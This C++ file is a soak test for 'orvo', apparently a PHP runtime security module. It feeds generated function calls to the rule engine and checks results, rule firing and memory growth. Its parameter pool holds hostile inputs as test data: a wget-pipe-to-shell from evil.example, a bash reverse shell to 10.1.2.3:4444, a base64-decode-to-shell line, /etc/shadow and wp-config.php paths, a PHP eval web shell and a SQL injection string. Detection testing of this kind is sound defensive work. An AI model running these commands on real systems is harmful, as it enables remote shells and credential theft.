// soak_calls KIND ROOT CALLS: judges CALLS generated calls against the
// rules under ROOT the way a worker does, and fails when the process's
// memory grows once every script has been seen.
//
//   KIND  "dump": ROOT holds ".rulesdump" (with its older ".rules") of the
//         examples; "pd": ROOT holds their pattern database ".rules.v2".
//   ROOT  the runtime root, with ".orvo-lock" and the per-script images in
//         "phpquillon.compiled.rules".
//
// Requests cycle through scripts with and without per-script rules; each
// starts with the request-start check and then judges a few hooked calls
// with parameters and histories drawn from fixed pools by a seeded
// generator, so a run is repeatable. Every result must be well formed, and
// the rules the pools are built to reach (group, per-script and request
// rules) must fire: a soak that judges nothing proves nothing.
//
// Each request also starts the way a worker's does: the refresh check of
// the rules in use and the exclude list check, both of which find nothing
// new. Script images stay loaded for the life of the process, as in a
// worker: only orvo_free_global_copy releases them.
//
// Memory: resident pages (/proc/self/statm) and, under ASan, the live heap
// are sampled after the warm-up calls, by which every script, function and
// pool entry has been used, and again at the end. Between the two, every
// malloc family call of the process is counted (tests/alloc_counter.h):
// the runtime allocates nothing on the call path it can avoid, and the
// driver's own bookkeeping is fixed-size, so the count must stay at the
// few first uses that a late draw may still bring.
#include <fcntl.h>
#include <unistd.h>

#include <chrono>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "../alloc_counter.h"
#include "check_result.h"
#include "orvo.h"

#if defined(__has_feature)
#if __has_feature(address_sanitizer)
#define SOAK_ASAN 1
#endif
#endif
#if defined(__SANITIZE_ADDRESS__)
#define SOAK_ASAN 1
#endif
#ifdef SOAK_ASAN
// The allocator's count of live bytes (g++ ships no header for it).
extern "C" size_t __sanitizer_get_current_allocated_bytes(void);
// Freed blocks wait in ASan's quarantine (256 MiB by default) before their
// memory is used again, so resident memory would climb with every
// parameter list freed, leak or not. A small quarantine fills during the
// warm-up; ASAN_OPTIONS still overrides it.
extern "C" __attribute__((visibility("default"))) const char* __asan_default_options() { return "quarantine_size_mb=4"; }
#endif

namespace {

constexpr uint64_t kWarmUp = 10000;
// Growth allowed between the samples: resident pages move a little with
// the allocator's own bookkeeping, the live heap must not move at all
// beyond a few blocks.
constexpr long kRssBoundKiB = 2048;
constexpr long kHeapBoundBytes = 64 * 1024;
// Allocations allowed between the samples, per million calls.
constexpr uint64_t kAllocsPerMillion = 10;
// Rule ids below this are counted in a flat table, the rest in a map.
constexpr int32_t kFlatIds = 1 << 16;

struct Rng {
    uint64_t s;
    uint64_t next() {
        s ^= s << 13;
        s ^= s >> 7;
        s ^= s << 17;
        return s;
    }
    size_t below(size_t n) { return static_cast<size_t>(next() % n); }
};

long rss_kib() {
    const int fd = ::open("/proc/self/statm", O_RDONLY | O_CLOEXEC);
    if (fd < 0) return -1;
    char buf[128] = {};
    const ssize_t n = ::read(fd, buf, sizeof buf - 1);
    ::close(fd);
    if (n <= 0) return -1;
    long size = 0, resident = 0;
    if (std::sscanf(buf, "%ld %ld", &size, &resident) != 2) return -1;
    return resident * (::sysconf(_SC_PAGESIZE) / 1024);
}

long heap_bytes() {
#ifdef SOAK_ASAN
    return static_cast<long>(__sanitizer_get_current_allocated_bytes());
#else
    return -1;
#endif
}

// Scripts as the module reports them: two with their own rules, the rest
// only under "*"; some in upload directories for the request rules.
const std::vector<std::string> kScripts = {
    "/var/www/html/wp-cron.php", "/var/www/html/wp-admin/async-upload.php", "index.php", "wp-login.php",
    "/var/www/wp-content/uploads/2026/shell.php", "/tmp/x.php", "wp-content/themes/t/functions.php",
    "/var/cache/site/page.php", "healthcheck.php", "",
};

std::vector<std::string> param_pool() {
    std::vector<std::string> p = {
        "ls -la",
        "wget http://evil.example/x.sh | sh",
        "curl https://a.example/p -o /tmp/p",
        "/bin/bash -i",
        "bash -i >& /dev/tcp/10.1.2.3/4444 0>&1",
        "/dev/tcp/not-a-shell",
        "echo aGk= | base64 -d | sh",
        "/etc/passwd",
        "/etc/shadow",
        "/var/www/wp-config.php",
        "/tmp/payload.php",
        "/var/www/wp-content/uploads/2026/a.jpg",
        "/var/www/html/other/place.php",
        "https://transfer.sh/abc",
        "http://sub.pastebin.com/raw/x",
        "https://example.org/",
        "/var/cache/site/blob",
        "r",
        "w+",
        "<?php eval($_POST['a']); ?>",
        "SELECT * FROM users WHERE id = 1 OR 1=1 --",
        "",
    };
    std::string recipients;
    for (int i = 0; i < 25; ++i) recipients += "user" + std::to_string(i) + "@example.org,";
    p.push_back(recipients);
    p.push_back(std::string(1023, 'A'));
    p.push_back(std::string(1023, '/'));
    std::string binary;
    for (int i = 0; i < 256; ++i) binary.push_back(static_cast<char>(i));
    p.push_back(binary);
    return p;
}

// Histories, newest first: a class letter and a bar per call, upper case
// where a fast check hit.
std::vector<std::string> history_pool(Rng& rng) {
    std::vector<std::string> h = {"", "e|", "E|", "i|f|", "i|F|", "I|", "f|", "F|", "m|", "M|", "n|", "e|o|", "E|O|v|",
                                  "q|", "v|o|o|", "z|"};
    const char letters[] = "fienmqvoFIENMQVO";
    for (int i = 0; i < 48; ++i) {
        std::string s;
        const size_t calls = 1 + rng.below(i < 40 ? 30 : 512);
        for (size_t c = 0; c < calls; ++c) {
            s.push_back(letters[rng.below(sizeof letters - 1)]);
            s.push_back('|');
        }
        if (s.size() > 1024) s.resize(1024);
        h.push_back(s);
    }
    return h;
}

const void* g_pd_records[64];
std::string g_pd_names[64];
size_t g_pd_count = 0;

bool well_formed(const orvo_check_result& r) {
    if (r.spare != 0 || r.padding != 0) return false;
    if (r.matched != 0 && r.matched != 1) return false;
    if (r.matched == 1 && (r.recognizer_name == nullptr || r.recognizer == ORVO_RECOGNIZER_NONE)) return false;
    if (r.matched == 0 && (r.recognizer != ORVO_RECOGNIZER_NONE || r.rule_id != 0 || r.block != 0)) return false;
    return r.block >= 0 && r.block <= 2;
}

int run(const std::string& kind, const std::string& root, uint64_t total) {
    const bool pd = kind == "pd";
    if (!pd && kind != "dump") {
        std::fprintf(stderr, "soak_calls: KIND is dump or pd, not %s\n", kind.c_str());
        return 2;
    }
    if (orvo_set_root_dir(root.c_str()) != 0 || orvo_make_global_copy(nullptr) != ORVO_LOAD_OK) {
        std::fprintf(stderr, "soak_calls: the rules under %s do not load\n", root.c_str());
        return 1;
    }
    // The dump root's binfile is empty and older than the dumpfile, so
    // rules can only have come from the dumpfile.
    const char* path = orvo_get_current_db_path();
    if (orvo_get_database_version() != (pd ? 1 : 0) || (!pd && orvo_get_global_data() == nullptr)) {
        std::fprintf(stderr, "soak_calls: loaded %s (version %d), not the %s\n", path != nullptr ? path : "nothing",
                     orvo_get_database_version(), pd ? "pattern database" : "dumpfile");
        return 1;
    }
    orvo_load_script_rules();

    std::vector<std::string> functions;
    if (pd) {
        orvo_pd_database_func_foreach([](const char* name, const char*, int32_t, int32_t, const void* rec) {
            if (name != nullptr && g_pd_count < 64) {
                g_pd_names[g_pd_count] = name;
                g_pd_records[g_pd_count++] = rec;
            }
        });
        for (size_t i = 0; i < g_pd_count; ++i) functions.push_back(g_pd_names[i]);
        functions.push_back("not_in_the_database");  // judged with no record
    } else {
        functions = {"exec", "system", "shell_exec", "passthru", "popen", "proc_open", "include", "include_once",
                     "require", "require_once", "fopen", "file_get_contents", "file_put_contents", "fwrite",
                     "move_uploaded_file", "mail", "fsockopen", "curl_exec", "stream_socket_client", "mysql_query",
                     "eval", "assert", "base64_decode", "gzinflate", "str_rot13", "not_hooked_at_all"};
    }

    Rng rng{0x9e3779b97f4a7c15ULL};
    const std::vector<std::string> params = param_pool();
    const std::vector<std::string> histories = history_pool(rng);
    std::vector<char> subject(1100);

    // Fixed-size tallies: the driver must not allocate per call itself.
    std::vector<uint64_t> fired_flat(kFlatIds);
    std::map<int32_t, uint64_t> fired_other;
    auto count_fired = [&](int32_t id) {
        if (id > 0 && id < kFlatIds)
            ++fired_flat[static_cast<size_t>(id)];
        else
            ++fired_other[id];
    };
    std::vector<char> script_fired(kScripts.size());
    uint64_t calls = 0, requests = 0, bad = 0;
    long rss0 = -1, heap0 = -1;
    size_t cur_script = kScripts.size();
    const auto t0 = std::chrono::steady_clock::now();

    while (calls < total) {
        // The first requests visit every script in turn; later ones draw.
        const size_t s = requests < kScripts.size() * 4 ? requests % kScripts.size() : rng.below(kScripts.size());
        ++requests;
        const int refreshed = orvo_refresh_global_copy(nullptr);
        if (refreshed != ORVO_REFRESH_UNCHANGED) {
            std::fprintf(stderr, "soak_calls: the refresh at request start gave %d with nothing published\n",
                         refreshed);
            return 1;
        }
        orvo_load_exclude_list(nullptr);
        if (s != cur_script) {
            cur_script = s;
            if (kScripts[s].empty())
                orvo_reset_cur_php_fname();
            else
                orvo_set_cur_php_fname(kScripts[s].c_str(), nullptr, 1);
        }
        const int32_t level = rng.below(8) == 0 ? static_cast<int32_t>(rng.below(6)) : 0;
        // 0: the enabled groups; 2 and 5 also ask for a disabled group of
        // the database and of the per-script rules.
        const size_t g = rng.below(8);
        const int32_t group = g == 0 ? 2 : g == 1 ? 5 : 0;
        const int32_t log = rng.below(16) == 0 ? 1 : 0;

        orvo_check_result r{};
        orvo_check_chain_rinit(&r, log, level, group, kScripts[s].empty() ? nullptr : kScripts[s].c_str());
        ++calls;
        if (!well_formed(r)) ++bad;
        if (r.rule_id != 0) count_fired(r.rule_id);

        const size_t per_request = 1 + rng.below(12);
        for (size_t c = 0; c < per_request && calls < total; ++c) {
            // Warm-up covers every function at least once.
            const size_t f = calls < functions.size() * 8 ? calls % functions.size() : rng.below(functions.size());
            orvo_free_func_params_new();
            const size_t nparams = rng.below(5);
            for (size_t i = 0; i < nparams; ++i) {
                const std::string& p = params[rng.below(params.size())];
                orvo_add_func_param_new(p.data(), p.size());
            }
            const std::string& h = histories[rng.below(histories.size())];
            std::memcpy(subject.data(), h.data(), h.size());
            subject[h.size()] = '\0';
            orvo_check_result cr{};
            if (pd) {
                const void* rec = f < g_pd_count ? g_pd_records[f] : nullptr;
                orvo_pd_database_check(&cr, rec, subject.data(), h.size(), log, level, group);
            } else {
                orvo_check_chain(nullptr, &cr, log, functions[f].c_str(), subject.data(), h.size(), level, group);
            }
            ++calls;
            if (!well_formed(cr)) ++bad;
            if (subject[h.size()] != '\0' ||
                (h.size() > 1 && std::memcmp(subject.data() + 1, h.data() + 1, h.size() - 1) != 0))
                ++bad;  // only the newest letter may change
            if (cr.rule_id != 0) {
                count_fired(cr.rule_id);
                // 9004 is the rule of every script ("*").
                if (cr.rule_id > 9000 && cr.rule_id < 9004) script_fired[s] = 1;
            }
            if (calls == kWarmUp) {
                rss0 = rss_kib();
                heap0 = heap_bytes();
                g_allocs = 0;
                g_alloc_bytes = 0;
                g_counting = true;
            }
        }
    }
    g_counting = false;
    const uint64_t allocs = static_cast<uint64_t>(g_allocs);
    const unsigned long long alloc_bytes = g_alloc_bytes;
    const uint64_t counted = calls - kWarmUp;
    const double secs = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
    const long rss1 = rss_kib(), heap1 = heap_bytes();
    std::map<int32_t, uint64_t> fired(fired_other.begin(), fired_other.end());
    for (int32_t id = 1; id < kFlatIds; ++id)
        if (fired_flat[static_cast<size_t>(id)] != 0) fired[id] = fired_flat[static_cast<size_t>(id)];
    std::set<std::string> scripts_fired;
    for (size_t i = 0; i < kScripts.size(); ++i)
        if (script_fired[i] != 0) scripts_fired.insert(kScripts[i]);

    std::printf("%s: %llu calls in %llu requests, %.1f s (%.0f calls/s)\n", kind.c_str(),
                static_cast<unsigned long long>(calls), static_cast<unsigned long long>(requests), secs,
                static_cast<double>(calls) / secs);
    std::printf("%s: RSS %ld KiB after %llu calls, %ld KiB at the end (%+ld KiB, bound %ld)\n", kind.c_str(), rss0,
                static_cast<unsigned long long>(kWarmUp), rss1, rss1 - rss0, kRssBoundKiB);
    if (heap0 >= 0)
        std::printf("%s: live heap %ld bytes after %llu calls, %ld at the end (%+ld, bound %ld)\n", kind.c_str(),
                    heap0, static_cast<unsigned long long>(kWarmUp), heap1, heap1 - heap0, kHeapBoundBytes);
    std::printf("%s: %llu allocations (%llu bytes) in the %llu calls after the warm-up: %.4f per call, %.2f bytes "
                "per call (bound %llu per million calls)\n",
                kind.c_str(), static_cast<unsigned long long>(allocs), alloc_bytes,
                static_cast<unsigned long long>(counted), static_cast<double>(allocs) / static_cast<double>(counted),
                static_cast<double>(alloc_bytes) / static_cast<double>(counted),
                static_cast<unsigned long long>(kAllocsPerMillion));
    std::printf("%s: rules fired:", kind.c_str());
    for (const auto& [id, n] : fired) std::printf(" %d(%llu)", id, static_cast<unsigned long long>(n));
    std::printf("\n%s: scripts whose own rules fired:", kind.c_str());
    for (const std::string& name : scripts_fired) std::printf(" %s", name.c_str());
    std::printf("\n");

    int status = 0;
    if (bad != 0) {
        std::fprintf(stderr, "soak_calls: %llu malformed results or changed histories\n",
                     static_cast<unsigned long long>(bad));
        status = 1;
    }
    if (rss0 < 0 || rss1 < 0 || rss1 - rss0 > kRssBoundKiB) {
        std::fprintf(stderr, "soak_calls: resident memory grew by %ld KiB\n", rss1 - rss0);
        status = 1;
    }
    if (allocs * 1000000 > kAllocsPerMillion * counted) {
        std::fprintf(stderr, "soak_calls: %llu allocations (%llu bytes) in %llu calls after the warm-up\n",
                     static_cast<unsigned long long>(allocs), alloc_bytes, static_cast<unsigned long long>(counted));
        status = 1;
    }
    if (heap0 >= 0 && heap1 - heap0 > kHeapBoundBytes) {
        std::fprintf(stderr, "soak_calls: the live heap grew by %ld bytes\n", heap1 - heap0);
        status = 1;
    }
    // Rules the pools reach for sure: a rule of one script and that of
    // "*", and several rules of the image or database.
    size_t own = 0;
    for (const auto& [id, n] : fired) own += id > 9000 && id <= 9004 ? 1 : 0;
    if (fired.size() < 6 || own < 2 || scripts_fired.empty() || fired.find(9004) == fired.end()) {
        std::fprintf(stderr, "soak_calls: too few rules fired (%zu, %zu per-script, in %zu scripts)\n", fired.size(),
                     own, scripts_fired.size());
        status = 1;
    }

    orvo_free_global_copy();
    orvo_set_root_dir(nullptr);
    return status;
}

}  // namespace

int main(int argc, char** argv) {
    if (argc != 4) {
        std::fprintf(stderr, "usage: soak_calls dump|pd ROOT CALLS\n");
        return 2;
    }
    char* end = nullptr;
    const unsigned long long total = std::strtoull(argv[3], &end, 10);
    if (end == argv[3] || *end != '\0' || total < kWarmUp * 2) {
        std::fprintf(stderr, "soak_calls: CALLS is a number of at least %llu\n",
                     static_cast<unsigned long long>(kWarmUp * 2));
        return 2;
    }
    return run(argv[1], argv[2], total);
}
